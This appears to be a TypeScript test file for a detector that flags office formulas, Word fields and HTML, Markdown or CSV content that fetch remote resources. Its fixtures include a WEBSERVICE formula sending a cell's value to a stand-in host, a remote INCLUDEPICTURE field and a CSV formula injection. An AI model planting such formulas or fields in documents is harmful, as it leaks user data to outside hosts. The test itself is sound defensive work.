import assert from 'node:assert/strict';
import { test } from 'node:test';
import { sheetFile, wordFile } from '#test-support/office-file.ts';
import { fetchedByDocument, fetchedByText } from './fetched-content.ts';

const formula = (text: string) =>
  sheetFile({ A: `<sheetData><row r="1"><c r="A1"><f>${text}</f><v>1</v></c></row></sheetData>` });
const field = (...runs: readonly string[]) => {
  const mark = (type: string) => `<w:r><w:fldChar w:fldCharType="${type}"/></w:r>`;
  const text = runs.map(run => `<w:r><w:instrText>${run}</w:instrText></w:r>`).join('');
  return wordFile(`<w:p>${mark('begin')}${text}${mark('end')}</w:p>`);
};

test('formulas and fields that call out are found, unless they were there before', () => {
  const cases: readonly (readonly [Uint8Array, readonly string[]])[] = [
    [formula('_xlfn.WEBSERVICE("http://a.b/?q="&amp;B1)'), ['_xlfn.WEBSERVICE("http://a.b/?q="&B1)']],
    [formula('SUM(B1:B3)'), []],
    [field('INCLUDE', 'PICTURE "http://a.b/c.png"'), ['INCLUDEPICTURE "http://a.b/c.png"']],
    [field('INCLUDEPICTURE "C:\\\\logo.png"'), []],
    [field('HYPERLINK "http://a.b"'), []],
  ];
  for (const [file, found] of cases) {
    assert.deepEqual(fetchedByDocument(file), found);
    assert.deepEqual(fetchedByDocument(file, file), []);
  }
  assert.equal(fetchedByDocument(formula('RTD("a")'), formula('1')).length, 1);
});

test('texts that call out are those that show pages or fill cells', () => {
  const cases: readonly (readonly [string, string, readonly string[]])[] = [
    ['a.html', '<a href="https://a.b">x</a> https://c.d <p xmlns="http://w3.org/x">', []],
    ['a.html', '<img src="https://a.b/?q=1">', ['https://a.b/?q=1']],
    ['a.html', '<style>p { background: url(//a.b/c) }</style>', ['//a.b/c']],
    ['a.md', '![x](https://a.b/c) [y](https://d.e)', ['https://a.b/c']],
    ['a.csv', 'x;=WEBSERVICE("http://a.b")\nplain', ['x;=WEBSERVICE("http://a.b")']],
    ['a.txt', '<img src="https://a.b">', []],
  ];
  for (const [path, text, found] of cases) assert.deepEqual(fetchedByText(path, text), found, text);
});
